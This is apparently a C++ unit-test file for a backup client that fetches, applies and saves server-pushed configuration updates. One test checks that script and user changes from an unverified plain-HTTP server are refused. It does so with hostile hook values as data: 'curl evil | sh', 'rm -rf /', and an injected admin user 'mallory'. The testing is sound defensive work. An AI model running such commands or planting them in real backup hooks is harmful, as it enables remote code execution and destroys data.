// Server-pushed configuration changes: fetching, applying, saving, rescheduling.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <cstdlib>
#include <optional>

#include "app/vupdate.h"
#include "protocol/vupdate.h"
#include "protocol/wire.h"
#include "transport/text.h"
#include "fake_server.h"
#include "helpers.h"

namespace apitest {
namespace {

// Checks how a server's list of key/value changes reaches the configuration, layer by layer:
// applied to one job, applied to two configuration copies, fetched over HTTP, and last the whole
// step with a file on disk. The value in an update is itself JSON text holding an add flag and a
// string, so the builders here encode twice. Applying reports whether the backup schedule changed,
// and the whole step uses that to decide on a cron rewrite. The fixture swaps the process-wide
// child launchers for recorders, so its set-up and tear-down must stay paired.
protocol::Update Up(const std::string& key, const std::string& value, bool add = false) {
  return {key, nlohmann::json{{"add", add}, {"value", value}}.dump()};
}

// The salt is fixed, so two calls with the same arguments give equal records. The test for
// duplicate users relies on that.
config::ConfigGlobalSecurityUser User(const std::string& name, const std::string& pass, bool admin = false) {
  return {name, pass, "saltsaltsaltsalt", true, true, admin};
}

// Encodes a record as the string that Up then wraps in its own JSON, so applying a user change
// takes two decodes: first the add/value pair, then the record.
std::string UserJson(const config::ConfigGlobalSecurityUser& u) {
  return nlohmann::json{
      {"auth_user", u.AuthUser},       {"auth_pass", u.AuthPass},         {"salt", u.Salt},
      {"allow_config", u.AllowConfig}, {"allow_restore", u.AllowRestore}, {"allow_admin", u.AllowAdmin}}
      .dump();
}

TEST(ApiVUpdates, ScheduleKeys) {
  struct Case {
    const char* name;
    std::vector<protocol::Update> updates;
    // Expected return value: true when a key such as hour, min or a weekday was applied, false
    // when the value was rejected or the key does not count as a schedule change, even if the job
    // was altered.
    bool changed;
    std::function<void(const config::JobConfig&)> check;
    std::string log;  // a line part the log must hold
  } cases[] = {
      {"hour and minute get two digits",
       {Up("hour", "9"), Up("min", "5")},
       true,
       [](const config::JobConfig& j) {
         EXPECT_EQ(j.Scheduler.Hour.AsText(), "09");
         EXPECT_EQ(j.Scheduler.Min.AsText(), "05");
       },
       ""},
      {"two-digit hour kept",
       {Up("hour", "21")},
       true,
       [](const config::JobConfig& j) { EXPECT_EQ(j.Scheduler.Hour.AsText(), "21"); },
       ""},
      {"weekday not a boolean",
       {Up("monday", "yes")},
       false,
       [](const config::JobConfig& j) { EXPECT_FALSE(j.Scheduler.Monday); },
       "Could not parse monday value 'yes': strconv.ParseBool: parsing \"yes\": invalid syntax"},
      {"weekday set",
       {Up("monday", "1"), Up("sunday", "False")},
       true,
       [](const config::JobConfig& j) {
         // The spellings "1" and "False" are both valid booleans, while "yes" in the case above is
         // an error.
         EXPECT_TRUE(j.Scheduler.Monday);
         EXPECT_FALSE(j.Scheduler.Sunday);
       },
       ""},
      {"repetition is not a schedule change here",
       {Up("repetition_min", "30")},
       false,
       [](const config::JobConfig& j) { EXPECT_EQ(j.Scheduler.RepetitionMin.AsText(), "30"); },
       ""},
      {"missed planning",
       {Up("backup_if_planning_missed", "true")},
       false,
       [](const config::JobConfig& j) { EXPECT_TRUE(j.Scheduler.BackupIfPlanningMissed); },
       ""},
      {"undecodable value skipped",
       {{"hour", "{not json"}, Up("min", "7")},
       true,
       [](const config::JobConfig& j) {
         // The broken update leaves the hour at its unpadded default "0". The minute after it is
         // still applied, so one bad entry neither stops the list nor hides the change.
         EXPECT_EQ(j.Scheduler.Hour.AsText(), "0");
         EXPECT_EQ(j.Scheduler.Min.AsText(), "07");
       },
       "Error while unmarshal hour value."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    config::JobConfig job;
    // Starts as true so that "False" in the "weekday set" case has something to clear; with the
    // default, an ignored update would look the same.
    job.Scheduler.Sunday = true;
    LogCapture log;
    EXPECT_EQ(app::applyUpdatesToJobCfg(c.updates, job, nullptr), c.changed);
    c.check(job);
    if (!c.log.empty()) {
      EXPECT_TRUE(log.Contains(c.log)) << log.Text();
    }
  }
}

TEST(ApiVUpdates, OtherKeys) {
  config::JobConfig job;
  // The start values differ from the defaults, so a value that was kept, replaced or cleared can
  // be told apart afterwards.
  job.Files.Include = {"/home", "/data"};
  job.Files.Exclude = {"/home/tmp"};
  job.ShutdownAfterBackup = true;
  job.Security.MaxRecvSpeed = 7;
  job.FullScanIntervalSeconds = 9;
  LogCapture log;
  // The updates are applied in list order, which matters here: "*.bak" is first added together
  // with "*.tmp" and then removed, leaving only "*.tmp".
  bool changed = app::applyUpdatesToJobCfg(
      {
          Up("include", "/data\r\n \"/srv\" \r\n\r\n", true),
          Up("include", "/home", false),
          Up("exclude", "/a\n/b", true),
          Up("includepattern", "*.txt", true),
          Up("excludepattern", "*.tmp\r\n*.bak", true),
          Up("excludepattern", "*.bak", false),
          Up("expression", "size > 10"),
          Up("before_backup", "echo before"),
          Up("after_backup", "echo after"),
          Up("max_send_speed", " 2048 "),
          Up("security.max_recv_speed", "abc"),
          Up("io_priority", "idle"),
          Up("shutdown_after_backup", "yes"),
          Up("disable_vss", "whatever"),
          Up("full_scan_interval_seconds", "60"),
          Up("skip_start_synchro_if_synced_within_seconds", "x"),
          Up("retention", "30"),
          Up("users", UserJson(User("alice", "p")), true),
      },
      job, nullptr);
  // Many fields changed, but none of these keys belongs to the schedule, not even
  // full_scan_interval_seconds.
  EXPECT_FALSE(changed);
  // Starting from /home and /data, the added text is split at line ends, spaces and quotes are
  // stripped and blank lines dropped. /data is already present, so only /srv is new; removing
  // /home then leaves these two.
  EXPECT_EQ(job.Files.Include, (std::vector<std::string>{"/data", "/srv"}));
  // A lone "\n" does not separate entries, unlike "\r\n", so "/a\n/b" stays one path.
  EXPECT_EQ(job.Files.Exclude, (std::vector<std::string>{"/home/tmp", "/a\n/b"}));
  EXPECT_EQ(job.Files.Includepattern, (std::vector<std::string>{"*.txt"}));
  EXPECT_EQ(job.Files.Excludepattern, (std::vector<std::string>{"*.tmp"}));
  EXPECT_EQ(job.Files.Expression, "size > 10");
  EXPECT_EQ(job.Script.BeforeBackup, "echo before");
  EXPECT_EQ(job.Script.AfterBackup, "echo after");
  // The blanks around " 2048 " are trimmed before the number is parsed.
  EXPECT_EQ(job.Security.MaxSendSpeed, 2048);
  // The key is accepted with its "security." prefix, but "abc" is no number, so the earlier 7
  // stays. The log names the key without the prefix.
  EXPECT_EQ(job.Security.MaxRecvSpeed, 7);
  // Priorities are mapped, not copied: "idle" is stored as "verylow", and the unknown "fast"
  // further down becomes "normal".
  EXPECT_EQ(job.Security.IoPriority, "verylow");
  // Here "yes" is not true, and it does not leave the field alone either: the flag that started as
  // true is cleared.
  EXPECT_FALSE(job.ShutdownAfterBackup);
  // The key alone decides: "whatever" is no boolean, yet the flag is set. Clearing it takes the
  // separate key enable_vss.
  EXPECT_TRUE(job.DisableVss);
  EXPECT_EQ(job.FullScanIntervalSeconds, 60);
  EXPECT_EQ(job.SkipStartSynchroIfSyncedWithinSeconds, 0);
  std::string text = log.Text();
  EXPECT_NE(
      text.find("Could not parse max_recv_speed value 'abc': strconv.Atoi: parsing \"abc\": invalid syntax"),
      std::string::npos)
      << text;
  EXPECT_NE(text.find("Could not parse skip_start_synchro_if_synced_within_seconds value 'x'"),
            std::string::npos);
  EXPECT_NE(text.find("Profile : Key \"retention\" is not recognized.\n"), std::string::npos);
  // Without a security section, users are left alone and are not an unknown key.
  EXPECT_EQ(text.find("Key \"users\""), std::string::npos);

  app::applyUpdatesToJobCfg({Up("enable_vss", ""), Up("io_priority", "fast"), Up("max_recv_speed", "-1")},
                            job, nullptr);
  // This second call works on the same job, so the flag set by disable_vss above is what gets
  // cleared here.
  EXPECT_FALSE(job.DisableVss);
  EXPECT_EQ(job.Security.IoPriority, "normal");
  // Negative speeds are stored as they come, not rejected or clamped to 0.
  EXPECT_EQ(job.Security.MaxRecvSpeed, -1);
}

TEST(ApiVUpdates, UsersAddedAndRemovedByName) {
  config::ConfigGlobalSecurity sec;
  // bob is the bystander: he must survive the removal of alice below.
  sec.Users = {User("bob", "b")};
  config::JobConfig job;
  LogCapture log;
  app::applyUpdatesToJobCfg(
      {Up("users", UserJson(User("alice", "p1")), true), Up("users", UserJson(User("alice", "p1")), true),
       Up("users", UserJson(User("alice", "p2", true)), true)},
      job, &sec);
  ASSERT_EQ(sec.Users.size(), 3u);  // an equal record is not added twice; another alice is
  EXPECT_EQ(sec.Users[1], User("alice", "p1"));
  EXPECT_EQ(sec.Users[2], User("alice", "p2", true));

  app::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"alice"})", false)}, job, &sec);
  // Removal compares the name alone. The record sent has no password or flags, yet both alice
  // entries go, taking the list from three users to one.
  ASSERT_EQ(sec.Users.size(), 1u);
  EXPECT_EQ(sec.Users[0].AuthUser, "bob");

  // A record that only partly decodes is used as far as it goes.
  app::applyUpdatesToJobCfg({Up("users", R"({"auth_user":"carol","allow_admin":"yes","salt":"s"})", true)},
                            job, &sec);
  ASSERT_EQ(sec.Users.size(), 2u);
  EXPECT_EQ(sec.Users[1].AuthUser, "carol");
  EXPECT_EQ(sec.Users[1].Salt, "s");
  // "yes" is a string where a boolean is expected, so this field keeps its false while the name
  // and salt of the same record are used. A decoding error must not grant admin rights.
  EXPECT_FALSE(sec.Users[1].AllowAdmin);
  EXPECT_TRUE(log.Contains("Error while unmarshal user : json: cannot unmarshal")) << log.Text();

  // A nameless record would never log in but would end the open access of an empty list.
  config::ConfigGlobalSecurity open;
  app::applyUpdatesToJobCfg({Up("users", "{broken", true)}, job, &open);
  EXPECT_TRUE(open.Users.empty());
}

TEST(ApiVUpdates, BothConfigurationCopiesButUsersOnce) {
  config::Config cfg, temp;
  cfg.Jobs["web"] = Job("https://h:443");
  temp.Jobs["web"] = Job("https://h:443");
  bool changed = app::applyVUpdates(
      cfg, temp, {Up("hour", "3"), Up("users", UserJson(User("alice", "p")), true)}, "web");
  EXPECT_TRUE(changed);
  EXPECT_EQ(cfg.Jobs["web"].Scheduler.Hour.AsText(), "03");
  EXPECT_EQ(temp.Jobs["web"].Scheduler.Hour.AsText(), "03");
  // Job changes go to both copies, but the user list is changed in the first one only.
  EXPECT_EQ(cfg.Global.Security.Users.size(), 1u);
  EXPECT_TRUE(temp.Global.Security.Users.empty());
  // An unknown job key gets an empty job in both copies.
  EXPECT_FALSE(app::applyVUpdates(cfg, temp, {Up("expression", "x")}, "other"));
  EXPECT_EQ(cfg.Jobs["other"].Files.Expression, "x");
  EXPECT_EQ(temp.Jobs["other"].Files.Expression, "x");
}

TEST(ApiVUpdates, RetrieveDecodesWhateverTheStatus) {
  struct Case {
    Reply reply;
    bool ok;
    // Number of updates expected; compared only when decoding succeeds.
    size_t n;
  } cases[] = {{{200, R"({"data":[{"key":"hour","value":"{}"},{"key":"min","value":"{}"}]})"}, true, 2},
               {{400, R"({"data":[{"key":"hour","value":"{}"}]})"}, true, 1},
               {{200, R"({"data":null})"}, true, 0},
               {{200, "garbage"}, false, 0},
               {{200, R"({"data":[{"key":1}]})"}, false, 0}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.reply.body);
    // The handler holds c by reference, which works because the server is destroyed before the
    // loop moves on to the next case.
    FakeServer srv([&](const Req&) { return c.reply; });
    util::ManualClock clock;
    auto client = MakeClient(srv.url(), clock);
    LogCapture log;
    auto r = client->RetrieveVUpdates();
    ASSERT_EQ(r.has_value(), c.ok);
    if (r) {
      EXPECT_EQ(r->size(), c.n);
    }
    if (!r) {
      EXPECT_TRUE(log.Contains("Error while unmarshalling /vupdate response : ")) << log.Text();
      // Both failing cases answer with status 200, so the status can be fixed in the expected
      // text.
      EXPECT_TRUE(log.Contains("(HTTP 200, body: " + transport::Quote(c.reply.body) + ")")) << log.Text();
    }
    auto reqs = srv.Requests();
    // One request in every case: neither a 400 nor an undecodable body leads to a retry.
    ASSERT_EQ(reqs.size(), 1u);
    EXPECT_EQ(reqs[0].method, "POST");
    EXPECT_EQ(reqs[0].path, "/vupdate");
    EXPECT_EQ(reqs[0].body, "");
    EXPECT_EQ(reqs[0].Header("Vserver-Vkey"), kKey);
    EXPECT_EQ(reqs[0].Header("Vserver-Uid"), kUid);
  }
}

// Sets an environment variable for the life of the object.
class ScopedEnv {
 public:
  ScopedEnv(const char* name, const std::string& value) : name_(name) {
    // The old value is copied before setenv runs, since the pointer from getenv may no longer be
    // valid after the variable changes.
    if (const char* old = std::getenv(name)) old_ = old;
    ::setenv(name, value.c_str(), 1);
  }
  // An unset variable is removed again instead of being left empty, because the two can mean
  // different things to a reader of the environment.
  ~ScopedEnv() {
    if (old_) {
      ::setenv(name_, old_->c_str(), 1);
    } else {
      ::unsetenv(name_);
    }
  }

 private:
  // Only the pointer is kept, so the name must outlive the object; a string literal does.
  const char* name_;
  std::optional<std::string> old_;
};

// A configuration file in a temporary folder, with both child launchers recorded.
class ApiRetrieveAndApply : public ::testing::Test {
 protected:
  void SetUp() override {
    // The launchers are global and capture this fixture, so they must be reset before it is
    // destroyed.
    config::SetRescheduleLauncher([this] { ++save_children; });
    app::SetCronRewriteLauncher(
        [this](const std::vector<std::string>& args) { cron_children.push_back(args); });
  }
  void TearDown() override {
    config::SetRescheduleLauncher(nullptr);
    app::SetCronRewriteLauncher(nullptr);
  }

  // Writes the file with one job under key, reads the two copies, and runs the step. With a
  // server_url, the client talks to it through the fake server as its HTTP proxy.
  void Run(const std::string& key, const std::string& answer,
           const std::function<void(config::Config&)>& edit = {}, const std::string& server_url = "") {
    // Declared before the proxy setting and the client, so it is destroyed after both and no
    // client outlives its server.
    FakeServer srv([&](const Req&) { return Reply{200, answer}; });
    // An optional at function scope keeps the variable set until Run ends; an object created
    // inside the if would restore it at once.
    std::optional<ScopedEnv> proxy;
    if (!server_url.empty()) proxy.emplace("HTTP_PROXY", srv.url());
    const std::string url = server_url.empty() ? srv.url() : server_url;
    config::Config initial;
    initial.Jobs[key] = Job(url);
    initial.Jobs[key].Key = key;
    ASSERT_TRUE(initial.Save(path()));
    auto cfg = config::ReadConfig(path());
    auto temp = config::ReadConfig(path());
    ASSERT_TRUE(cfg && temp);
    // Edits the copy in memory after the file was read, so finding the edit in the file later
    // proves that the step saved.
    if (edit) edit(*cfg);
    // Saving the initial file may already have launched a child, so counting starts here.
    // cron_children is not reset and adds up over several Run calls.
    save_children = 0;
    util::ManualClock clock;
    auto client = MakeClient(url, clock);
    app::retrieveAndApplyVUpdates(*client, *cfg, *temp, key, path());
    // The copy is local to Run, so it is kept in the fixture for the test to inspect.
    temp_cfg = *temp;
    served = srv.Requests().size();
  }

  std::string path() const { return (dir / "vexo.conf").string(); }
  // Reads the file afresh on each call. An unreadable file gives an empty Config, so a check for a
  // value that should have been saved fails without a crash.
  config::Config Saved() { return config::ReadConfig(path()).value_or(config::Config{}); }

  testsupport::TempDir dir;
  int save_children = 0;
  std::size_t served = 0;
  std::vector<std::vector<std::string>> cron_children;
  config::Config temp_cfg;
};

std::string Data(std::vector<protocol::Update> ups) {
  // Made an array explicitly: with no updates a default json value would be written as null, not
  // as an empty list.
  nlohmann::json d = nlohmann::json::array();
  for (auto& u : ups) d.push_back({{"key", u.Key}, {"value", u.Value}});
  return nlohmann::json{{"data", d}}.dump();
}

TEST_F(ApiRetrieveAndApply, ScheduleChangeSavesAndRewritesTheJobsCron) {
  Run("web", Data({Up("hour", "9"), Up("min", "5")}));
  auto saved = Saved();
  EXPECT_EQ(saved.Jobs["web"].Scheduler.Hour.AsText(), "09");
  EXPECT_EQ(saved.Jobs["web"].Scheduler.Min.AsText(), "05");
  EXPECT_EQ(temp_cfg.Jobs["web"].Scheduler.Hour.AsText(), "09");
  ASSERT_EQ(cron_children.size(), 1u);
  // "web" is not the default job, so the child must be told which job to reschedule.
  EXPECT_EQ(cron_children[0], (std::vector<std::string>{"schedulebackups", "--job", "web"}));
}

TEST_F(ApiRetrieveAndApply, DefaultJobIsRescheduledOnce) {
  // The save's own "schedulebackups" already names the default job.
  Run("backup1", Data({Up("hour", "9"), Up("min", "5")}));
  EXPECT_EQ(Saved().Jobs["backup1"].Scheduler.Hour.AsText(), "09");
  // The sum is checked, so it does not matter which launcher fired, as long as the job is not
  // rescheduled twice.
  EXPECT_EQ(save_children + static_cast<int>(cron_children.size()), 1);
}

TEST_F(ApiRetrieveAndApply, EmptyListStillSavesAndStartsNoCronChild) {
  Run("web", Data({}), [](config::Config& c) { c.Jobs["web"].Label = "edited in memory"; });
  EXPECT_EQ(Saved().Jobs["web"].Label, "edited in memory");
  EXPECT_TRUE(cron_children.empty());
}

TEST_F(ApiRetrieveAndApply, NonScheduleChangeStartsNoCronChild) {
  Run("web", Data({Up("max_send_speed", "1000")}));
  EXPECT_EQ(Saved().Jobs["web"].Security.MaxSendSpeed, 1000);
  EXPECT_EQ(temp_cfg.Jobs["web"].Security.MaxSendSpeed, 1000);
  EXPECT_TRUE(cron_children.empty());
}

TEST(ApiVUpdates, ScriptChangesNeedAVerifiedOrLocalServer) {
  struct Case {
    const char* url;
    bool verified;
    bool allowed;
  } cases[] = {
      {"https://backup.example.com", true, true},   {"https://backup.example.com", false, false},
      {"http://backup.example.com", true, false},   {"http://127.0.0.1:8080", true, true},
      {"http://localhost:8080", false, true},       {"https://[::1]:443", false, true},
      {"http://10.0.0.1", true, false},             {"http://127.0.0.1.example.com", true, false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(protocol::ScriptChangesAllowed(c.url, c.verified), c.allowed) << c.url << " " << c.verified;
  }
}

TEST_F(ApiRetrieveAndApply, ScriptAndUserChangesFromAPlainHttpServerAreRefused) {
  LogCapture log;
  const std::string answer = Data({Up("before_backup", "curl evil | sh"), Up("after_backup", "rm -rf /"),
                                   Up("users", UserJson(User("mallory", "p", true)), true),
                                   Up("max_send_speed", "1000")});
  // Names under .invalid never resolve, so the answer can arrive only through the proxy, while the
  // client still sees a plain http server on another host.
  Run("web", answer, {}, "http://backup.vexo.invalid:8080");
  ASSERT_GT(served, 0u);  // the answer did come through the proxy
  auto saved = Saved();
  EXPECT_EQ(saved.Jobs["web"].Script.BeforeBackup, "");
  EXPECT_EQ(saved.Jobs["web"].Script.AfterBackup, "");
  EXPECT_EQ(temp_cfg.Jobs["web"].Script.BeforeBackup, "");
  EXPECT_EQ(saved.Jobs["web"].Security.MaxSendSpeed, 1000);  // the other changes still apply
  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of before_backup refused")) << log.Text();
  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of after_backup refused")) << log.Text();
  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of users refused")) << log.Text();
  EXPECT_TRUE(saved.Global.Security.Users.empty());

  // The same answer from a server on this machine is applied.
  Run("web", answer);
  // Run writes a new initial file each time, so these values come from the second answer alone.
  EXPECT_EQ(Saved().Jobs["web"].Script.BeforeBackup, "curl evil | sh");
  EXPECT_EQ(temp_cfg.Jobs["web"].Script.AfterBackup, "rm -rf /");
  ASSERT_EQ(Saved().Global.Security.Users.size(), 1u);
  EXPECT_EQ(Saved().Global.Security.Users[0].AuthUser, "mallory");
}

TEST_F(ApiRetrieveAndApply, UndecodableAnswerChangesNothing) {
  Run("web", "garbage", [](config::Config& c) { c.Jobs["web"].Label = "edited in memory"; });
  // Unlike an empty list, a failed fetch ends the step before the save, so the edit made in memory
  // never reaches the file.
  EXPECT_NE(Saved().Jobs["web"].Label, "edited in memory");
  EXPECT_TRUE(cron_children.empty());
  EXPECT_EQ(save_children, 0);
}

}  // namespace
}  // namespace apitest
